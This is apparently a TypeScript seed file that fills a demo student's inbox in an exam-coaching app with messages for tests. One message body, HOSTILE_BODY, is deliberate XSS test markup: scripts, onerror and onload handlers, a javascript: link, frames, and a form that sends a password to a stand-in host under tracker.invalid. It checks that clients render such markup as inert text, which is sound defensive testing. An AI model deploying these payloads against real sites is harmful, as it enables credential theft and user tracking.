// The demo student's inbox: two pages of institute updates, newest first,
// read and unread (one read and then marked unread again), every kind of
// action, one without a publish time, one at the length limits, and one whose
// body is hostile markup that a client must show as plain text. One message
// is for staff only and never reaches a student. Preferences are at version 3.

import { catalogueTestId, GRANTED_TEST_SLUG } from '../catalogue/seed';
import type { SeedContext } from '../http/area';
import { demoAccounts } from '../auth/seed';
import { publishMessage, setEmailAvailable, writePreferences, writeReadState, type NewMessage } from './store';

/**
 * In milliseconds, the unit of the `now` that the times below are computed from.
 */
const HOUR = 3600 * 1000;
const DAY = 24 * HOUR;

/** Fixed ids of the messages tests name. */
export const HUB_IDS = {
  hostile: '6a1e0c3b-2d4f-4a7e-9b10-00000000a001',
  longest: '6a1e0c3b-2d4f-4a7e-9b10-00000000a002',
  unpublished: '6a1e0c3b-2d4f-4a7e-9b10-00000000a003',
  readThenUnread: '6a1e0c3b-2d4f-4a7e-9b10-00000000a004',
  content: '6a1e0c3b-2d4f-4a7e-9b10-00000000a005',
  learning: '6a1e0c3b-2d4f-4a7e-9b10-00000000a006',
  tests: '6a1e0c3b-2d4f-4a7e-9b10-00000000a007',
  staffOnly: '6a1e0c3b-2d4f-4a7e-9b10-00000000a008',
  /** The newest message: unread, plain. */
  newest: '6a1e0c3b-2d4f-4a7e-9b10-00000000a009',
} as const;

/** Where the hostile body's image points; nothing may ever ask it for anything. */
export const TRACKER_HOST = 'tracker.invalid';

/**
 * A client that ran any of the scripts would set `window.__hubHacked`, and one that loaded the
 * image, frame or object would contact the tracker host, a name under the reserved `.invalid`
 * domain that never resolves. The escaped `&lt;script&gt;` is the opposite case: it is ordinary
 * text and has to stay visible.
 */
export const HOSTILE_BODY = [
  '<!-- a comment that must not show -->',
  '<p>Dear student, your <b>mock results</b> are ready. <script>window.__hubHacked = true; fetch("https://tracker.invalid/beacon")</script></p>',
  '<style>body { display: none }</style>',
  `<p><img src="https://${TRACKER_HOST}/pixel.gif?student=asha" alt="tracking pixel" onerror="window.__hubHacked = true">Check the <a href="javascript:window.__hubHacked=true">result page</a> today.</p>`,
  '<iframe src="https://tracker.invalid/frame"></iframe>',
  '<object data="https://tracker.invalid/object.swf"></object>',
  '<svg onload="window.__hubHacked = true"><text>svg text</text></svg>',
  '<form action="https://tracker.invalid/steal"><input name="password" value="typed here"><button>Send</button></form>',
  '<ul><li>Physics: <strong>86</strong></li><li>Chemistry<ul><li>Organic: <i>needs work</i></li></ul></li></ol>',
  '<p>Literal text: &lt;script&gt;alert(1)&lt;/script&gt; stays text.</p>',
  '<p><b>Bold <em>and italic</em></b> runs, then plain.</p>',
].join('');

/**
 * Listed oldest first, and the index also decides the read state: 0, 3, 6, 9, 12 and 15 stay
 * unread, the other eleven are read. Adding or removing an entry changes the totals the hub tests
 * count on, 25 visible messages on two pages.
 */
export const PLAIN_BODIES: Array<Pick<NewMessage, 'title' | 'html'>> = [
  { title: 'Doubt-clearing session on Saturday', html: '<p>Join the live <b>physics</b> doubt-clearing session at 10:00.</p>' },
  { title: 'Library hours extended', html: '<p>The reading room stays open until 21:00 during exam weeks.</p>' },
  { title: 'New chapter test: Thermodynamics', html: '<p>A 30-minute chapter test is now in your catalogue.</p>' },
  { title: 'Holiday notice', html: '<p>The institute is closed on Monday. Online tests stay open.</p>' },
  { title: 'Fee receipt available', html: '<p>Your receipt for the December instalment is in your account.</p>' },
  { title: 'Mentor call slots open', html: '<ul><li>Tuesday 17:00</li><li>Thursday 18:30</li></ul>' },
  { title: 'Revision plan for January', html: '<p>Week 1: <strong>mechanics</strong>. Week 2: <em>optics</em>.</p>' },
  { title: 'Answer key published', html: '<p>The answer key of Full Mock 2 is published.</p>' },
  { title: 'Batch timing change', html: '<p>The evening batch starts at 18:15 from next week.</p>' },
  { title: 'Study tip: spaced revision', html: '<p>Revise each chapter after 1, 3 and 7 days.</p>' },
  { title: 'Scholarship test registration', html: '<p>Registration closes on Friday.</p>' },
  { title: 'Parent–teacher meeting', html: '<p>The meeting is on the 28th at 11:00.</p>' },
  { title: 'Sample papers added', html: '<p>Five new sample papers are in My Learning.</p>' },
  { title: 'Exam-day checklist', html: '<ol><li>Admit card</li><li>Photo ID</li><li>Two pencils</li></ol>' },
  { title: 'Welcome to the new term', html: '<p>We are glad to have you with us. <b>All the best!</b></p>' },
  { title: 'Maintenance window', html: '<p>The app may be slow on Sunday between 02:00 and 03:00.</p>' },
  { title: 'Chemistry crash course', html: '<p>Ten evening classes on organic chemistry start soon.</p>' },
];

/**
 * Fills the hub through the same store functions the test levers use, so positions and versions
 * come about as they do for later changes. Of the 26 messages students see 25, 12 of them unread.
 * Read states and preferences refer to `accounts`, so the demo student has to be stored before
 * this runs.
 */
export function seedHub({ db, settings, now }: SeedContext): void {
  // The same account the levers fall back to, so a lever called without an account id acts on the
  // inbox seeded here.
  const student = demoAccounts(settings).verified.id;
  setEmailAvailable(db, true);
  // Oldest first: each message published goes on top of the inbox.
  const messages: Array<NewMessage & { read?: 'read' | 'read_then_unread' }> = [
    ...PLAIN_BODIES.map((message, i) => ({ ...message, read: i % 3 === 0 ? undefined : ('read' as const) })),
    { id: HUB_IDS.readThenUnread, title: 'Re-check your answer sheet', html: '<p>You asked to be reminded: re-check question 14.</p>', read: 'read_then_unread' },
    {
      id: HUB_IDS.longest,
      title: `Timetable ${'for every batch and every stream '.repeat(8)}`.slice(0, 255),
      html: `<p>${'Long notice text. '.repeat(1200)}`.slice(0, 19996) + '</p>',
      read: 'read',
    },
    { id: HUB_IDS.unpublished, title: 'Draft schedule (time to be announced)', html: '<p>The final schedule follows.</p>', publishedAt: null },
    { id: HUB_IDS.content, title: 'Your test is ready', html: '<p>Open the Parliament test from this message.</p>', action: { type: 'content', label: 'Open the test', contentId: catalogueTestId(GRANTED_TEST_SLUG) } },
    { id: HUB_IDS.learning, title: 'New lessons in My Learning', html: '<p>Three new video lessons are waiting.</p>', action: { type: 'my_learning', label: 'Go to My Learning' }, read: 'read' },
    { id: HUB_IDS.staffOnly, title: 'Staff meeting at 16:00', html: '<p>For teachers only.</p>', audience: 'staff' },
    { id: HUB_IDS.tests, title: 'Mock test 3 is open', html: '<p>Full Mock 3 is open until Sunday.</p>', action: { type: 'tests', label: 'Browse mock tests' } },
    { id: HUB_IDS.hostile, title: 'Your mock results (formatted notice)', html: HOSTILE_BODY },
    { id: HUB_IDS.newest, title: 'Results of Full Mock 2 are out', html: '<p>Your <b>rank</b> and section scores are ready.</p>' },
  ];
  // One day per message: with 26 of them the first day begins 26 days before `now`. The last
  // message gets 25 days and 9 hours more, which is 15 hours ago, so no publish time lies in the
  // future.
  const start = now - messages.length * DAY;
  messages.forEach((message, i) => {
    // Tests for null strictly, because a message that leaves `publishedAt` out is undefined and
    // gets the computed time. An explicit null is kept, and that message still takes its place in
    // the order.
    const publishedAt = message.publishedAt === null ? null : start + i * DAY + 9 * HOUR;
    // The plain messages bring no id of their own, so the read states below have to use the one
    // returned.
    const id = publishMessage(db, { ...message, publishedAt }, now);
    // Reading happens an hour after publishing; without a publish time it would fall 23 hours
    // before `now`.
    const at = (publishedAt ?? now - DAY) + HOUR;
    // Unread messages get no row at all, which counts as unread at version 0; this single write
    // makes version 1.
    if (message.read === 'read') writeReadState(db, student, id, true, at);
    // Both writes are needed: the first makes version 1 and the second version 2 with `read_at`
    // cleared, the state the hub test expects of this message.
    if (message.read === 'read_then_unread') {
      writeReadState(db, student, id, true, at);
      writeReadState(db, student, id, false, at + HOUR);
    }
  });
  // Version 3: off at first (1), saved off again elsewhere (2), then on (3).
  writePreferences(db, student, false);
  // The last write decides what is stored, so the order matters: swapped, version 3 would have the
  // e-mails off, while the preferences test expects them on.
  writePreferences(db, student, true);
}
